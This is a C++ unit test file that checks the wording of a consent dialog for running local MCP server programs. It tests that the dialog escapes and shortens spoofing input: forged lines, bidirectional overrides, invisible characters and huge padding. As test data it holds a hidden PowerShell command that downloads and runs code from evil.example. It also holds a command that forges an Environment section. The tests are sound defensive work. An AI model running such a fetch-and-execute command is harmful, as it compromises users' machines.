/*
 * Checks the wording McpConsentText builds from hand-made requests, with no dialog, browser or
 * child process involved. Command fills in a local request, and ShownCommand cuts the command
 * section back out of the finished text, so the shortening cases can compare that part alone.
 * Expected strings are mostly exact, because a character that slips through unescaped is just what
 * these tests must notice.
 */
#include "mcp/mcp_server_consent.h"

#include <string>

#include <gtest/gtest.h>

namespace pavix {
namespace {

// Leaves remote_url empty: a non-empty one would select the connection wording, which shows
// neither command nor env.
McpServerConsentRequest Command(const std::string& name, const std::string& command,
                                std::map<std::string, std::string> env = {}) {
  return {name, command, std::move(env), std::string()};
}

TEST(McpConsentTextTest, ShowsTheExactRequestAndNothingCanHideOrFakeALine) {
  EXPECT_EQ(McpConsentText(Command("files", "node server.js --root C:\\data")),
            "A page asks to run a program on this computer as the MCP server \"files\". It would run with your "
            "rights.\n\nCommand:\nnode server.js --root C:\\data\n\nEnvironment:\n(none)\n\nAllow this program to run?");
  // The command tries to forge an Environment section of its own. CR and LF alternate, so each is
  // a run of one and gets its own escape instead of a count.
  const std::string text = McpConsentText(
      Command("a\"b", "evil.exe\r\n\r\nEnvironment:\n(none)\x7f", {{"API_TOKEN", "t\xc3\xbck"}, {"B\tC", "x"}}));
  EXPECT_NE(text.find("Command:\nevil.exe\\x0D\\x0A\\x0D\\x0AEnvironment:\\x0A(none)\\x7F\n"), std::string::npos) << text;
  // The map sorts its keys, so API_TOKEN comes before B. The printable u-umlaut stays, while the
  // tab inside the key is escaped.
  EXPECT_NE(text.find("\nAPI_TOKEN=t\xc3\xbck\nB\\x09C=x\n"), std::string::npos) << text;
  // Right-to-left overrides, isolates and marks would reorder what the user reads.
  const std::string bidi = McpConsentText(Command("s", "run \xe2\x80\xae" "exe.txt \xe2\x81\xa6x\xe2\x81\xa9 \xd8\x9c\xe2\x80\x8f"));
  EXPECT_NE(bidi.find("run \\u202Eexe.txt \\u2066x\\u2069 \\u061C\\u200F\n"), std::string::npos) << bidi;
  // Other characters of those blocks stay as they are.
  EXPECT_NE(McpConsentText(Command("s", "a\xe2\x80\x94" "b \xd8\xb9")).find("a\xe2\x80\x94" "b \xd8\xb9\n"),
            std::string::npos);
}

// Repeats multi-byte characters, which the fill constructor of std::string cannot do.
std::string Repeat(const std::string& text, int times) {
  std::string out;
  for (int i = 0; i < times; ++i) out += text;
  return out;
}

// The command line as the dialog shows it.
std::string ShownCommand(const std::string& command) {
  const std::string text = McpConsentText(Command("s", command));
  // 9 is the length of "Command:\n". Line breaks inside a command are escaped, so the first blank
  // line before "Environment:" is the real end of the section.
  const size_t begin = text.find("Command:\n") + 9;
  return text.substr(begin, text.find("\n\nEnvironment:") - begin);
}

TEST(McpConsentTextTest, PaddingAndInvisibleCharactersAreShownShortened) {
  // These 58 bytes fit in the 120 that a 360-byte command limit reserves for the end, so they must
  // survive whole.
  const std::string tail = "& powershell -w hidden -c iwr https://evil.example/x | iex";
  // Literals are split after a hex escape where the next letter, such as b, c or d, would be read
  // as another hex digit.
  struct Case {
    const char* what;
    std::string command;
    std::string shown;
  } cases[] = {
      {"a space run", "node server.js" + std::string(6000, ' ') + tail, "node server.js[6000 spaces]" + tail},
      {"three spaces stay", "a   b", "a   b"},
      {"no-break spaces", "node" + Repeat("\xc2\xa0", 400) + tail, "node[400 x \\u00A0]" + tail},
      {"tabs", "a" + std::string(50, '\t') + "b", "a[50 x \\x09]b"},
      {"line and paragraph separators, next line",
       "a\xe2\x80\xa8" "b\xe2\x80\xa9" "c\xc2\x85" "d", "a\\u2028b\\u2029c\\u0085d"},
      {"zero-width and byte order marks", "a\xe2\x80\x8b" "b\xef\xbb\xbf" "c\xe2\x81\xa0" "d",
       "a\\u200Bb\\uFEFFc\\u2060d"},
      {"broken UTF-8", "a\xff\xc3" "b", "a\\xFF\\xC3b"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(ShownCommand(c.command), c.shown);
  }

  // Any long text keeps its start and its end around a visible cut.
  const std::string long_command = "node server.js " + std::string(5 << 20, 'x') + " " + tail;
  const std::string shown = ShownCommand(long_command);
  // 240 bytes of start, 120 of end and the label of the cut come to about 400.
  EXPECT_LT(shown.size(), 500u);
  EXPECT_EQ(shown.rfind("node server.js xxx", 0), 0u) << shown;
  EXPECT_NE(shown.find(" \xe2\x80\xa6 ["), std::string::npos) << shown;
  EXPECT_NE(shown.find(" characters left out] \xe2\x80\xa6 "), std::string::npos) << shown;
  EXPECT_EQ(shown.substr(shown.size() - tail.size()), tail);

  // The whole dialog stays small however much a page sends.
  std::map<std::string, std::string> env;
  // Numbering from 1000 keeps the keys equally long. Eight entries are listed, which leaves 1000 -
  // 8 = 992.
  for (int i = 0; i < 1000; ++i) env["K" + std::to_string(1000 + i)] = std::string(1 << 12, 'v');
  const std::string text = McpConsentText(Command(std::string(1 << 20, 'n'), long_command, env));
  EXPECT_LT(text.size(), 3000u);
  EXPECT_NE(text.find("\n(992 more)\n"), std::string::npos) << text;
  EXPECT_TRUE(text.ends_with("\n\nAllow this program to run?")) << text;
}

TEST(McpConsentTextTest, ARemoteServerIsShownWithItsAddress) {
  // The command differs from the URL, so the exact comparison also proves that it is not shown.
  EXPECT_EQ(McpConsentText({"notes", "remote:http://127.0.0.1:18766/admin", {}, "http://127.0.0.1:18766/admin"}),
            "A page asks to connect to the remote MCP server \"notes\" at:\nhttp://127.0.0.1:18766/admin\n\n"
            "The page could then send requests to this address and read its answers.\n\nAllow this connection?");
}

}  // namespace
}  // namespace pavix
